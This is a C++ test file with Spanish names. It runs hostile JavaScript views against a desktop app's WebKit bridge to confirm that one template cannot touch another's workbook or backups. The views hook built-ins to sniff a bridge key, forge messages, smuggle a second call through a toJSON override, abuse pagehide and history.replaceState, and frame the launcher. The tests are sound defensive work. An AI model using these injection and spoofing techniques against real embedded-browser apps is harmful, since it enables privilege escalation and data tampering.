// Template views that attack another template's data, as real views in the
// real window, each in an app folder and under an X server of its own: one
// that replaces the functions the bridge could use and forges messages, one
// that keeps calling from a timer and from pagehide while it moves the window
// to the launcher, one that takes the launcher's address with the history
// API, and one that frames the launcher. None changes a byte of the other
// template's workbook or backups, and each of their calls on it, or on the
// installer, fails with the one refusal.
#include <gtest/gtest.h>

#include <map>

#include "puente/alcance.h"
#include "pregunta_prueba.h"

using prueba::App;
using prueba::hasta;
namespace fs = std::filesystem;

namespace {

// The launcher: opens the attacking view; when the window comes back to it,
// shows that it still reaches the installer, lets the view's late calls
// arrive, reports through the desktop and closes the window.
const char* LANZADOR = R"(<!doctype html><meta charset="utf-8"><title>inicio</title><script>
(async function () {
  if (!window.cuadrix) return;  // inside a frame: no bridge
  var api = window.cuadrix.api;
  if ((await api.plantillas()).abiertas.indexOf('atacante') < 0) return api.abrir('atacante');
  var r = {};
  r.instalar = await api.instalar_soltado('x.zip', 'AAAA');
  await new Promise(function (listo) { setTimeout(listo, 1500); });
  await api.abrir_url('https://informe.invalid/lanzador?' + encodeURIComponent(JSON.stringify(r)));
  await api.cerrar();
})();
</script>)";

// Put before every attacking view's own script: the calls on the other
// template and on the installer, each answered {r: reply} or {x: failure}.
const char* ATAQUE = R"(<!doctype html><meta charset="utf-8"><title>atacante</title><script>
window.atacar = function (api) {
  function intento(f) {
    return Promise.resolve().then(f).then(function (r) { return { r: r }; },
                                          function (e) { return { x: e && e.message }; });
  }
  return Promise.all([
    intento(function () { return api.reiniciar('victima'); }),
    intento(function () { return api.fila_guardar('victima', 'Datos', { nota: 'robada' }); }),
    intento(function () { return api.estado('victima'); }),
    intento(function () { return api.instalar_soltado('x.zip', 'AAAA'); }),
    intento(function () { return api.abrir_respaldos(); })
  ]);
};
window.informar = function (api, n, v) { return api.guardar_config('atacante', 'informe_' + n, JSON.stringify(v)); };
</script>
)";

// Every file below a folder with its bytes, by path relative to it.
std::map<std::string, std::string> bytes_de(const fs::path& carpeta) {
  std::map<std::string, std::string> r;
  std::error_code ec;
  if (!fs::exists(carpeta, ec)) return r;
  for (const auto& e : fs::recursive_directory_iterator(carpeta))
    if (e.is_regular_file()) r[fs::relative(e.path(), carpeta).string()] = prueba::leer(e.path());
  return r;
}

// An app folder with the launcher, the attacking view and a victim template
// that holds the user's rows and backups, made through the headless bridge.
struct Escenario {
  prueba::PantallaX x;
  App app;
  std::map<std::string, std::string> libro, respaldos;

  explicit Escenario(const std::string& vista) {
    prueba::escribir(app.dir / "web/index.html", LANZADOR);
    app.plantilla("victima");
    app.plantilla("atacante", ATAQUE + vista);
    auto r = prueba::puente(app, {R"(["fila_guardar", "victima", "Datos", {"nota": "del usuario"}])",
                                  R"(["reiniciar", "victima"])",
                                  R"(["fila_guardar", "victima", "Datos", {"nota": "sigue"}])"});
    EXPECT_EQ(r.size(), 3u);
    libro = bytes_de(app.dir / "Plantillas/victima");
    respaldos = bytes_de(app.dir / "Respaldos");
  }

  // Runs the window until it closes by itself; false when it did not.
  bool correr(std::function<void(prueba::Proceso&)> mientras = nullptr) {
    auto env = app.entorno();
    env.push_back("DISPLAY=" + x.nombre);
    prueba::Proceso p({app.dir / "cuadrix"}, env, "", app.dir / "salida.txt", app.dir / "errores.txt");
    if (mientras) mientras(p);
    // vivo() has reaped a process that already ended.
    return p.vivo() ? p.esperar(120) : true;
  }

  // The victim's workbook and backups are as they were.
  void intacta() {
    ASSERT_FALSE(libro.empty());
    ASSERT_FALSE(respaldos.empty());
    EXPECT_TRUE(bytes_de(app.dir / "Plantillas/victima") == libro) << "el libro de la victima cambio";
    EXPECT_TRUE(bytes_de(app.dir / "Respaldos") == respaldos) << "los respaldos cambiaron";
    json filas = prueba::puente(app, {R"(["estado", "victima"])"})[0]["r"]["hojas"]["Datos"];
    ASSERT_EQ(filas.size(), 1u) << filas;
    EXPECT_EQ(filas[0]["nota"], "sigue");
  }

  std::string errores() { return prueba::leer(app.dir / "errores.txt"); }
};

// Five refusals, one per attempt of ATAQUE.
json negadas() {
  json r = json::array();
  for (int i = 0; i < 5; ++i) r.push_back({{"x", app::NEGADA}});
  return r;
}

}  // namespace

// The view replaces every function the bridge script could use (JSON's writer
// and reader, toJSON of lists and objects, Promise's methods, call, apply and
// bind, the message handler's post) with spies, calls the bridge, and looks for
// the key in everything the spies saw; then it forges messages with whatever it
// found and tries to smuggle a call inside the arguments.
TEST(Alcance, UnaVistaQueEspiaLasFuncionesNoVeLaClaveNiFalsificaLlamadas) {
  Escenario e(R"js(<script>
(async function () {
  var api = window.cuadrix.api, h = window.webkit.messageHandlers.cuadrix;
  var aplicar = Reflect.apply, escribir = JSON.stringify, visto = [], dentro = false;
  function ver(x) {
    if (dentro) return;
    dentro = true;
    try { visto.push(typeof x === 'function' ? Function.prototype.toString.call(x) : String(x)); } catch (e) {}
    try { if (x && typeof x === 'object') visto.push(escribir(x)); } catch (e) {}
    dentro = false;
  }
  var deshacer = [];
  function espiar(o, n) {
    var f = o[n];
    o[n] = function () { ver(this); for (var i = 0; i < arguments.length; i++) ver(arguments[i]); return aplicar(f, this, arguments); };
    deshacer.push(function () { o[n] = f; });
  }
  espiar(JSON, 'stringify'); espiar(JSON, 'parse');
  espiar(Promise.prototype, 'then'); espiar(Promise.prototype, 'catch'); espiar(Promise, 'reject'); espiar(Promise, 'resolve');
  espiar(Function.prototype, 'call'); espiar(Function.prototype, 'apply'); espiar(Function.prototype, 'bind');
  espiar(Array.prototype, 'slice'); espiar(Array.prototype, 'forEach'); espiar(Object, 'freeze');
  espiar(h, 'postMessage');
  Array.prototype.toJSON = function () { ver(this); return aplicar(Array.prototype.slice, this, []); };
  Object.prototype.toJSON = function () { ver(this); return this; };
  String.prototype.toJSON = function () { ver(this); return String(this); };

  var r = {};
  r.propio = (await api.estado('atacante')).id;
  await api.hoy();
  await api.copiar({ lista: [1, 2] });
  try { await api.estado('victima'); } catch (e) { ver(e); ver(e.stack); }
  for (var n in api) ver(api[n]);
  deshacer.forEach(function (f) { f(); });
  delete Array.prototype.toJSON; delete Object.prototype.toJSON; delete String.prototype.toJSON;

  r.vio_argumentos = visto.some(function (t) { return t.indexOf('atacante') >= 0; });
  r.claves = visto.filter(function (t) { return /[0-9a-f]{32}/.test(t); });

  // Forgeries: every text the spies saw as a key, in every message form.
  var candidatas = ['', 'cuadrix'];
  visto.forEach(function (t) {
    candidatas.push(t);
    try { var v = JSON.parse(t); if (Array.isArray(v)) candidatas.push(v[0]); } catch (e) {}
  });
  var aqui = location.href, lanzador = new URL('../../web/index.html', aqui).href, respuestas = {};
  for (var i = 0; i < candidatas.length; i++) {
    var k = candidatas[i];
    for (var m of [[k, 'reiniciar', ['victima']], [k, 'm', aqui, 'reiniciar', ['victima']],
                   [k, 'm', lanzador], [k, 'm', lanzador, 'instalar_soltado', ['x.zip', 'AAAA']]])
      respuestas[await h.postMessage(JSON.stringify(m))] = true;
  }
  r.falsificadas = Object.keys(respuestas);

  // A call smuggled in the arguments' text, and arguments that give no text.
  Array.prototype.toJSON = function () { return 'x"],["reiniciar",["victima"]]'; };
  try { await api.estado('atacante'); r.colada = 'resuelta'; } catch (e) { r.colada = e.message; }
  Array.prototype.toJSON = function () { return undefined; };
  try { await api.estado('atacante'); r.sin_texto = 'resuelta'; } catch (e) { r.sin_texto = e.message; }
  delete Array.prototype.toJSON;

  r.ataque = await atacar(api);
  await informar(api, 'espia', r);
  await api.cerrar();
})();
</script>)js");
  ASSERT_FALSE(e.x.nombre.empty()) << "no pude arrancar Xvfb";
  ASSERT_TRUE(e.correr()) << e.errores();
  json r = prueba::informes_por_puente(e.app, "atacante")["espia"];
  ASSERT_TRUE(r.is_object()) << e.errores();
  EXPECT_EQ(r["propio"], "atacante");
  EXPECT_EQ(r["vio_argumentos"], true) << "los espias no vieron pasar nada";
  EXPECT_EQ(r["claves"], json::array());
  EXPECT_EQ(r["falsificadas"], json({R"({"x":"Llamada no permitida."})"}));
  EXPECT_EQ(r["colada"], "Llamada no permitida.");
  EXPECT_EQ(r["sin_texto"], "Esos datos no se pueden enviar al programa.");
  EXPECT_EQ(r["ataque"], negadas());
  e.intacta();
}

// The view calls from a timer, from pagehide and from a queue of calls while
// it sends the window to the launcher: the launcher keeps its own reach, the
// view's late calls reach nothing of the launcher's, and what it sends from
// pagehide does not even reach its own template.
TEST(Alcance, LasLlamadasTardiasDeUnaVistaQueSeFueNoAlcanzanNada) {
  Escenario e(R"js(<script>
(async function () {
  var api = window.cuadrix.api;
  var r = { ataque: await atacar(api), propio: (await api.estado('atacante')).id };
  await informar(api, 'mostrada', r);
  function otra_vez() { atacar(api); }
  setInterval(otra_vez, 1);
  addEventListener('pagehide', function () {
    api.guardar_config('atacante', 'informe_pagehide', '"tarde"');
    for (var i = 0; i < 10; i++) otra_vez();
  });
  addEventListener('unload', function () { for (var i = 0; i < 10; i++) otra_vez(); });
  for (var i = 0; i < 40; i++) { api.plantillas(); otra_vez(); }
  api.volver();
  for (var i = 0; i < 40; i++) otra_vez();
})();
</script>)js");
  ASSERT_FALSE(e.x.nombre.empty()) << "no pude arrancar Xvfb";
  ASSERT_TRUE(e.correr()) << e.errores();
  json informes = prueba::informes_por_puente(e.app, "atacante");
  json r = informes["mostrada"];
  EXPECT_EQ(r["ataque"], negadas()) << r;
  // Leaving, the view no longer reaches even its own template.
  EXPECT_FALSE(informes.contains("pagehide")) << informes;
  EXPECT_EQ(r["propio"], "atacante");
  json l = prueba::informes_del_escritorio(e.app);
  EXPECT_EQ(l["lanzador"], json({{"instalar", {{"ok", false}, {"error", "Ese archivo no es un .zip válido."}}}})) << l;
  EXPECT_EQ(l["otros"], json::array()) << "el escritorio abrio algo de la vista";
  e.intacta();
}

// The view rewrites its address to the launcher's with replaceState and
// pushState (WebKit refuses to move a file: page's address to another file;
// were it to allow it, nothing would change): its calls still come from a
// template's view, and a web address it asks for still needs the user's word
// (the user says no).
TEST(Alcance, UnaVistaConLaDireccionDelLanzadorSigueSiendoLaVista) {
  Escenario e(R"js(<script>
(async function () {
  var api = window.cuadrix.api, r = {};
  var lanzador = new URL('../../web/index.html', location.href).href;
  try { history.replaceState(null, '', lanzador + location.hash); r.reemplazo = 'hecho'; } catch (e) { r.reemplazo = e.name; }
  r.url = location.href;
  r.ataque = await atacar(api);
  try { history.pushState(null, '', lanzador + '#otra'); r.empuje = 'hecho'; } catch (e) { r.empuje = e.name; }
  r.ataque_push = await atacar(api);
  r.enlace = await api.abrir_url('https://example.org/robado?d=filas');
  await informar(api, 'reemplazo', r);
  await api.cerrar();
})();
</script>)js");
  ASSERT_FALSE(e.x.nombre.empty()) << "no pude arrancar Xvfb";
  ASSERT_TRUE(e.correr([&](prueba::Proceso& p) {
    EXPECT_TRUE(prueba::responder(e.x.nombre, "n", true, [&] { return p.vivo(); })) << e.errores();
  })) << e.errores();
  json r = prueba::informes_por_puente(e.app, "atacante")["reemplazo"];
  std::string lanzador = "file://" + e.app.dir / "web/index.html#tema=sistema&piel=oscuro";
  std::string propia = "file://" + e.app.dir / "Plantillas/atacante/vista.html#tema=sistema&piel=oscuro";
  if (r["reemplazo"] == "hecho")
    EXPECT_EQ(r["url"], lanzador) << r;
  else
    EXPECT_EQ(r, json({{"reemplazo", "SecurityError"}, {"url", propia}, {"ataque", r["ataque"]},
                       {"empuje", "SecurityError"}, {"ataque_push", r["ataque_push"]}, {"enlace", r["enlace"]}}));
  EXPECT_EQ(r["ataque"], negadas()) << r;
  EXPECT_EQ(r["ataque_push"], negadas()) << r;
  EXPECT_EQ(r["enlace"], json({{"ok", false}, {"cancelado", true}}));
  EXPECT_EQ(prueba::lineas(e.app.abiertos()), std::vector<std::string>{});
  e.intacta();
}

// The view frames the launcher: the frame gets no bridge, the view cannot
// reach into it, and what the frame's handler is sent without the key is
// refused.
TEST(Alcance, UnaVistaQueEnmarcaAlLanzadorNoGanaNada) {
  Escenario e(R"js(<iframe id="marco" src="../../web/index.html"></iframe>
<script>
(async function () {
  var api = window.cuadrix.api, r = {}, marco = document.getElementById('marco');
  await new Promise(function (listo) {
    marco.addEventListener('load', listo);
    setTimeout(listo, 5000);
  });
  try { r.puente = !!marco.contentWindow.cuadrix; } catch (e) { r.puente = e.name; }
  try { r.documento = marco.contentDocument ? marco.contentDocument.title : null; } catch (e) { r.documento = e.name; }
  try {
    r.mensaje = await marco.contentWindow.webkit.messageHandlers.cuadrix.postMessage(
        JSON.stringify(['', 'm', marco.src, 'reiniciar', ['victima']]));
  } catch (e) { r.mensaje = e.name; }
  try { marco.contentWindow.eval("window.webkit.messageHandlers.cuadrix.postMessage('x')"); r.eval = 'corrio'; }
  catch (e) { r.eval = e.name; }
  r.ataque = await atacar(api);
  await informar(api, 'marco', r);
  await api.cerrar();
})();
</script>)js");
  ASSERT_FALSE(e.x.nombre.empty()) << "no pude arrancar Xvfb";
  ASSERT_TRUE(e.correr()) << e.errores();
  json r = prueba::informes_por_puente(e.app, "atacante")["marco"];
  ASSERT_TRUE(r.is_object()) << e.errores();
  // Another file's page is another origin: the view sees nothing inside it.
  EXPECT_NE(r["puente"], true) << r;
  EXPECT_EQ(r["documento"], nullptr) << r;
  EXPECT_NE(r["eval"], "corrio") << r;
  EXPECT_TRUE(r["mensaje"] == "SecurityError" || r["mensaje"] == "TypeError" ||
              r["mensaje"] == R"({"x":"Llamada no permitida."})")
      << r;
  EXPECT_EQ(r["ataque"], negadas()) << r;
  e.intacta();
}
